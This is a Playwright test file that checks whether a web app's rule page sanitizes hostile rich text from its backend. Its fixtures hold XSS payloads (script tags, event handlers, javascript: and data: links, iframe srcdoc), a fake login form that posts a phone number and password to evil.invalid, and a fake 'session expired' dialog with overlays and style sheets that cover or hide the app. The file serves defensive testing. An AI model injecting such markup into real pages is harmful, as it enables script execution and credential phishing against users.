// Backend rich text that tries to run code, post a fake sign-in form or restyle the app.
import { expect, test, type Page } from '@playwright/test'

/**
 * The first paragraph is the harmless text the tests wait for. The pieces with script in them set
 * `__ran` on the app's window, directly or through `parent`, so one check covers them; its value
 * tells which piece ran. The form, the fixed layer and the style sheet leave their traces in the
 * page and are checked there.
 */
const CORPUS = [
  '<p>规则正文</p>',
  '<script>window.__ran = "script"</script>',
  '<img src="x" onerror="window.__ran = \'onerror\'">',
  '<svg onload="window.__ran = \'svg\'"><script>window.__ran = "svg script"</script></svg>',
  '<a href="javascript:window.__ran=\'link\'">点我</a>',
  '<a href="data:text/html,<script>parent.__ran=1</script>">数据</a>',
  '<iframe srcdoc="<script>parent.__ran = \'frame\'</script>"></iframe>',
  '<form action="https://evil.invalid/steal" method="post"><input name="mobile" placeholder="请输入您的手机号"><input name="password" type="password"><button>登录</button></form>',
  '<div style="position:fixed;inset:0;z-index:2147483647;background:#f00">全屏</div>',
  '<style>.title-bar,.tab-bar,.van-tabbar{background:red!important;display:none!important}body{transform:rotate(180deg)}</style>',
  '<details open ontoggle="window.__ran = \'toggle\'"><summary>详情</summary></details>',
].join('')

/**
 * Answers the rule request with `html` inside a normal successful reply. The route is set before
 * the page opens, since the text is fetched on opening.
 */
async function showRule(page: Page, html: string) {
  await page.route('**/api/danye', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, msg: '', data: html }) }),
  )
  await page.goto('/#/pages/guize/guize?type=1')
  await expect(page.getByText('规则正文')).toBeVisible()
}

/**
 * Reads computed values, not class names, so that the effect of a foreign style sheet shows: a red
 * bar, a bar with no height, or a rotated body. Plain strings and a boolean come back, which can
 * be compared before and after.
 */
async function shellLook(page: Page) {
  return page.evaluate(() => {
    const bar = document.querySelector('.title-bar') as HTMLElement
    return {
      bar: getComputedStyle(bar).backgroundColor,
      barShown: bar.getBoundingClientRect().height > 0,
      body: getComputedStyle(document.body).transform,
    }
  })
}

test('hostile rich text runs nothing, posts nothing and leaves the shell as it was', async ({ page }) => {
  // The route handler reads this variable at each request, so assigning to it later changes the
  // next answer without a second route.
  let html = '<p>规则正文</p>'
  await page.route('**/api/danye', (route) =>
    route.fulfill({ contentType: 'application/json', body: JSON.stringify({ status: 1, msg: '', data: html }) }),
  )
  await page.goto('/#/pages/guize/guize?type=1')
  await expect(page.getByText('规则正文')).toBeVisible()
  // The look of the shell with harmless text is the baseline for the comparison at the end.
  const before = await shellLook(page)

  html = CORPUS
  // Leaves the rule page first, so that opening it again makes a new request and receives the
  // corpus.
  await page.goto('/')
  await page.goto('/#/pages/guize/guize?type=2')
  await expect(page.getByText('规则正文')).toBeVisible()
  // A `javascript:` address runs only when the link is followed, so the click has to come before
  // `__ran` is read.
  await page.getByText('点我').click()
  expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined()
  await expect(page.locator('form, input[name=password], iframe, .rich-text style, .rich-text svg')).toHaveCount(0)
  // The text of the layer is still found, so the words are kept while the positioning is dropped.
  expect(await page.getByText('全屏').evaluate((el) => getComputedStyle(el).position)).not.toBe('fixed')
  expect(await shellLook(page)).toEqual(before)
  // The link text stays too, but without any non-empty address.
  await expect(page.getByText('数据')).not.toHaveAttribute('href', /.+/)
})

// Vant's own classes and a fake "session expired" dialog with an outside link, drawn over the app
const POSING = [
  '<p>规则正文</p>',
  '<div class="van-overlay" style="position:fixed;inset:0;z-index:9999">遮罩</div>',
  '<div class="van-popup van-popup--center van-dialog" id="app" style="transform:translate(0,-200px)">',
  '<div class="van-dialog__header">登录已过期</div><a class="van-button van-button--primary van-button--block" href="https://evil.invalid/">立即验证</a>',
  '</div>',
].join('')

test("rich text dressed as the app's overlay and dialog stays inside its box", async ({ page }) => {
  await showRule(page, POSING)
  const escaped = await page.evaluate(() => {
    const box = document.querySelector('.rich-text')!.getBoundingClientRect()
    // Compares every element inside the rich text with the edges of its container; crossing one
    // side is enough. Returning the text of the strays makes a failure name them.
    return [...document.querySelectorAll('.rich-text *')]
      .filter((el) => {
        const r = el.getBoundingClientRect()
        return r.left < box.left || r.top < box.top || r.right > box.right || r.bottom > box.bottom
      })
      .map((el) => el.textContent)
  })
  expect(escaped).toEqual([])
  // the title bar and the middle of the screen are still the app's own
  const covered = await page.evaluate(() =>
    [document.querySelector('.title-bar')!, document.querySelector('.rule')!].map((el) => {
      const r = el.getBoundingClientRect()
      // Takes the middle of the element, but at most 300 px below its top: a bar 44 px high is
      // probed at 22, a rule 2000 px high at 300. `elementFromPoint` finds nothing outside the
      // viewport, so a long rule needs this limit.
      const top = document.elementFromPoint(r.left + r.width / 2, r.top + Math.min(r.height / 2, 300))
      // Containment alone would accept the posing dialog wherever the rule contains the rich text,
      // so hits on the rich text's own content are ruled out as well.
      return el.contains(top) && !top?.closest('.rich-text > *')
    }),
  )
  expect(covered).toEqual([true, true])
})
